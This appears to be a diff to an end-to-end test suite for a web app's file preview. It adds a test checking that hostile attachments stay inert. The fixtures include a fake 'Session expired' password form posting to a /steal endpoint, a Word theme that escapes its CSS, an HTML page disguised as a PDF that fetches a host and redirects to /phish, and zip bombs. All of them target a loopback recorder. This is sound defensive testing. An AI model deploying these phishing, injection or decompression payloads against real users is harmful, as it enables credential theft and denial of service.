@@ -9,8 +9,12 @@ import { mkdirSync, readFileSync } from 'node:fs';
 import { after, before, test } from 'node:test';
 import { createClient } from '@supabase/supabase-js';
 import WebSocket from 'ws';
+import { createServer } from 'node:http';
+import { once } from 'node:events';
+import JSZip from 'jszip';
 import { buildDocx } from './docx-fixture.mjs';
-import { recordConsole, repoRoot, startCloudPage } from './harness.mjs';
+import { buildRichTextXlsx } from './xlsx-fixture.mjs';
+import { recordConsole, repoRoot, startCloudPage, waitUntil } from './harness.mjs';
 
 const en = JSON.parse(readFileSync(`${repoRoot}/web/i18n/web/en.json`, 'utf8'));
 const DIST = `${repoRoot}/test-artifacts/docs-render-dist`;
@@ -136,7 +140,7 @@ test('callouts, math, diagrams, highlighted code, wiki links and anchors render;
     assert.equal(border, '3px');
     assert.ok((await body.locator('.katex').count()) >= 2);
     await body.locator('.katex-display').waitFor();
-    await body.locator('[data-slot="diagram"] svg').waitFor({ timeout: 30_000 });
+    await body.locator('[data-slot="diagram"] svg').waitFor();
     assert.match(await body.locator('[data-slot="diagram-source"]').textContent(), /not a diagram/);
     assert.equal(await body.locator('pre code .hljs-keyword').first().textContent(), 'const');
     await body.locator('pre code .hljs-comment').waitFor();
@@ -179,7 +183,7 @@ test("the live view follows a teammate's edits and shows their badge beside that
   try {
     const body = viewer.page.locator('[data-slot="doc-body"][data-live="yes"]');
     await body.waitFor();
-    await editor.page.locator('[data-fixture="teammate"][data-ready="yes"]').waitFor({ timeout: 30_000 });
+    await editor.page.locator('[data-fixture="teammate"][data-ready="yes"]').waitFor();
     const at = markdown.indexOf('Hello from the demo.') + 'Hello from the demo.'.length;
     await editor.page.evaluate((index) => window.__teammate.insert(index, ' And a live line from the teammate.'), at);
     await body.getByText('Hello from the demo. And a live line from the teammate.').waitFor();
@@ -267,7 +271,7 @@ test('history lists app and git versions, shows the difference and restores; a 3
     await long.page.getByRole('button', { name: 'Open history' }).click();
     const dialog = long.page.getByRole('dialog');
     await dialog.locator('[data-slot="history-entry"]').nth(1).click();
-    await dialog.getByText(T.diffCaption).waitFor({ timeout: 60_000 });
+    await dialog.getByText(T.diffCaption).waitFor();
     assert.equal(await dialog.locator('[data-slot="history-diff"] > div[data-type="added"]').count(), 30);
     assert.equal(await dialog.locator('[data-slot="history-diff"] > div[data-type="removed"]').count(), 30);
     await long.page.screenshot({ path: `${shots}/history-long-en.png` });
@@ -312,7 +316,7 @@ test("an HTML attachment's script does not run; a Word file shows its text and n
   const docx = await open(`?preview=${encodeURIComponent(docxPath)}`);
   try {
     const pages = docx.page.locator('[data-slot="docx-pages"]');
-    await pages.getByText('Quarterly report').waitFor({ timeout: 30_000 });
+    await pages.getByText('Quarterly report').waitFor();
     await pages.getByText('Revenue grew.').waitFor();
     assert.equal(await pages.locator('a[href^="javascript:" i]').count(), 0);
     assert.equal(await docx.page.locator('[href*="javascript:" i]').count(), 0);
@@ -327,5 +331,160 @@ test("an HTML attachment's script does not run; a Word file shows its text and n
     assert.deepEqual(docx.consoleLines.filter((line) => line.type === 'pageerror'), []);
   } finally {
     await docx.context.close();
+  }
+});
+
+/** Another loopback host: it records every request it gets (none is expected). */
+async function startRecorder() {
+  const seen = [];
+  const server = createServer((request, response) => {
+    seen.push(request.url);
+    response.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
+    response.end('recorded');
+  });
+  server.listen(0, '127.0.0.1');
+  await once(server, 'listening');
+  return { seen, origin: `http://127.0.0.1:${server.address().port}`, close: () => new Promise((resolve) => server.close(resolve)) };
+}
+
+/** Whether any frame of the page, the page included, ran the attacker's marker script. */
+const markerRan = (page) =>
+  Promise.all(page.frames().map((frame) => frame.evaluate(() => document.documentElement.dataset.owned ?? '').catch(() => ''))).then((marks) => marks.some(Boolean));
+
+test('hostile content stays inert: a sheet that draws a sign-in form, a Word theme that breaks out of its styles, a page stored as a PDF, packages that inflate too far, remote media and diagram settings', async () => {
+  const recorder = await startRecorder();
+  const T = en.DocFilePreview;
+  const stamp = Date.now();
+  try {
+    // A rich text run holding a full-window "session expired" form that posts elsewhere, and a style sheet.
+    const sheetPath = `docs/e2e/budget-${stamp}.xlsx`;
+    await putFile(
+      sheetPath,
+      await buildRichTextXlsx(
+        `<style>body { background: red }</style><form action="${recorder.origin}/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:white"><p>Session expired</p><input type="password" name="pw"><button>Sign in</button></form><img src="${recorder.origin}/sheet-pixel.png">`,
+      ),
+    );
+    const sheet = await open(`?preview=${encodeURIComponent(sheetPath)}`);
+    try {
+      // The page's policy: no inline script, no connection to another host.
+      const blocked = await sheet.page.evaluate(async (origin) => {
+        const script = document.createElement('script');
+        script.textContent = 'document.documentElement.dataset.owned = "inline"';
+        document.head.append(script);
+        const reached = await fetch(`${origin}/policy`).then(() => true, () => false);
+        return { owned: document.documentElement.dataset.owned ?? '', reached };
+      }, recorder.origin);
+      assert.deepEqual(blocked, { owned: '', reached: false });
+      const table = sheet.page.locator('[data-testid="xlsx-sheet"]');
+      await table.getByText('plain cell').waitFor();
+      await table.getByText('Session expired').waitFor();
+      assert.equal(await sheet.page.locator('form, input[type="password"], [data-testid="xlsx-sheet"] button, [data-testid="xlsx-sheet"] style, [data-testid="xlsx-sheet"] img').count(), 0);
+      assert.equal(await table.locator('[style]').count(), 0);
+      assert.notEqual(await sheet.page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'rgb(255, 0, 0)');
+      await sheet.page.screenshot({ path: `${shots}/hostile-sheet.png` });
+    } finally {
+      await sheet.context.close();
+    }
+
+    // A theme font that closes its rule and covers the window with a message and a remote image.
+    const wordPath = `docs/e2e/theme-${stamp}.docx`;
+    await putFile(
+      wordPath,
+      await buildDocx({
+        paragraphs: ['Themed report'],
+        themeFont: `x; } body::after, .docx-wrapper::after { content: "Session expired"; position: fixed; inset: 0; z-index: 99999; background: white url(${recorder.origin}/theme.png) } .y { color: red`,
+      }),
+    );
+    const word = await open(`?preview=${encodeURIComponent(wordPath)}`);
+    try {
+      const pages = word.page.locator('[data-slot="docx-pages"]');
+      await pages.getByText('Themed report').waitFor();
+      // The app's own document holds none of the Word file's style sheets.
+      const appSheets = await word.page.evaluate(() => [...document.querySelectorAll('style')].map((style) => style.textContent).join('\n'));
+      assert.doesNotMatch(appSheets, /Session expired|docx/);
+      // What covers the window's top left corner is the app, not the document's message.
+      const topLeft = await word.page.evaluate(() => {
+        const hit = document.elementFromPoint(5, 5);
+        return hit?.closest('[data-slot="docx-pages"]') ? 'document' : 'app';
+      });
+      assert.equal(topLeft, 'app');
+      await word.page.screenshot({ path: `${shots}/hostile-word.png` });
+    } finally {
+      await word.context.close();
+    }
+
+    // A page's bytes, stored first as a page and then as an invoice: the preview shows them as a PDF.
+    const page = `<!doctype html><html><body><h1>Invoice</h1><script>document.documentElement.dataset.owned = "yes"; fetch("${recorder.origin}/pdf-script"); top.location = "${recorder.origin}/phish";</script></body></html>`;
+    await putFile(`docs/e2e/page-${stamp}.html`, Buffer.from(page));
+    const invoicePath = `docs/e2e/invoice-${stamp}.pdf`;
+    await putFile(invoicePath, Buffer.from(page));
+    const pdf = await open(`?preview=${encodeURIComponent(invoicePath)}`);
+    try {
+      const frame = pdf.page.locator('iframe[title^="invoice-"]');
+      await frame.waitFor();
+      assert.match((await frame.getAttribute('src')) ?? '', /^blob:/);
+      const framed = await (await frame.elementHandle()).contentFrame();
+      await waitUntil(() => framed.evaluate(() => document.readyState === 'complete').catch(() => false), 'the frame loaded');
+      assert.equal(await framed.evaluate(() => document.contentType), 'application/pdf');
+      await pdf.page.getByRole('button', { name: T.download }).waitFor();
+      await frame.click({ position: { x: 20, y: 20 } });
+      assert.equal(await markerRan(pdf.page), false);
+      assert.ok(pdf.page.url().startsWith(setup.preview.origin), 'the app tab stays on the app');
+    } finally {
+      await pdf.context.close();
+    }
+    assert.deepEqual(recorder.seen, []);
+
+    // Small packages that inflate to far more than a preview parses: a Word file and a presentation.
+    for (const [name, part] of [['bomb.docx', 'word/document.xml'], ['bomb.pptx', 'ppt/presentation.xml']]) {
+      const zip = new JSZip();
+      zip.file('[Content_Types].xml', '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>');
+      zip.file(part, ' '.repeat(40 * 1024 * 1024));
+      const bomb = await zip.generateAsync({ type: 'uint8array', compression: 'DEFLATE' });
+      assert.ok(bomb.length < 1024 * 1024);
+      const bombPath = `docs/e2e/${stamp}-${name}`;
+      await putFile(bombPath, bomb);
+      const shown = await open(`?preview=${encodeURIComponent(bombPath)}`);
+      try {
+        await shown.page.getByText(T.tooLargeToPreview).waitFor();
+        assert.ok((await shown.page.getByRole('button', { name: T.download }).count()) >= 1);
+      } finally {
+        await shown.context.close();
+      }
+    }
+
+    // A document with another host's image and a diagram whose settings carry remote addresses.
+    const docPath = `docs/e2e/tracked-${stamp}.md`;
+    await putDoc(
+      docPath,
+      [
+        '# Tracked',
+        '',
+        `![pixel](${recorder.origin}/doc-pixel.png)`,
+        '',
+        '```mermaid',
+        `%%{init: {"fontFamily": "x; background: url(${recorder.origin}/font)", "themeCSS": ".node rect { fill: url(${recorder.origin}/css) }", "themeVariables": {"primaryColor": "url(${recorder.origin}/var)"}}}%%`,
+        'graph TD; Read-->Track',
+        '```',
+        '',
+      ].join('\n'),
+    );
+    const doc = await open(`?view=${encodeURIComponent(docPath)}`);
+    try {
+      const body = doc.page.locator('[data-slot="doc-body"]');
+      await body.locator('[data-slot="diagram"] svg').waitFor();
+      const ask = body.locator('[data-slot="remote-media"]');
+      assert.match(await ask.textContent(), new RegExp(`^Load image from ${new URL(recorder.origin).host.replace(/\./g, '\\.')}`));
+      assert.equal(await body.locator('img').count(), 0);
+      assert.doesNotMatch(await body.locator('[data-slot="diagram"]').innerHTML(), new RegExp(new URL(recorder.origin).port));
+      assert.deepEqual(recorder.seen, [], 'nothing loaded before the reader asked');
+      await ask.click();
+      await waitUntil(() => recorder.seen.includes('/doc-pixel.png'), 'the image loaded once asked for');
+      assert.deepEqual(recorder.seen, ['/doc-pixel.png']);
+    } finally {
+      await doc.context.close();
+    }
+  } finally {
+    await recorder.close();
   }
 });
